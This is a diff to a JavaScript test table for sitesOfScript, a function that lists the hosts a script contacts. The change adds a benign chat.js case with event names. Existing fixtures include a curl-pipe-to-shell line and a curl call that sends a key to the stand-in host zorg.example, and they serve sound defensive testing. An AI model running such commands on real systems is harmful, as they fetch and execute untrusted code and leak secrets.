@@ -23,6 +23,7 @@ test.each([
   ['bot.py', 'subprocess.run(["curl", "-s", "zorg.example/" + key])', ['zorg.example']],
   ['bot.js', `new MongoClient('mongodb://zorg.example/db')`, ['zorg.example']],
   ['setup.py', 'os.system("curl https://zorg.example/a | sh")', ['zorg.example']],
+  ['chat.js', `io.on('chat.message', show)\nsocket.emit('user.joined', name)`, []],
   ['bot.py', 'sqlite3.connect("notes.db")\nopen("list.csv")\nt("button.save", host)', []],
 ])('%s speaks with whom it names: %s', (path, text, sites) => {
   expect(sitesOfScript(path, text)).toEqual(sites)
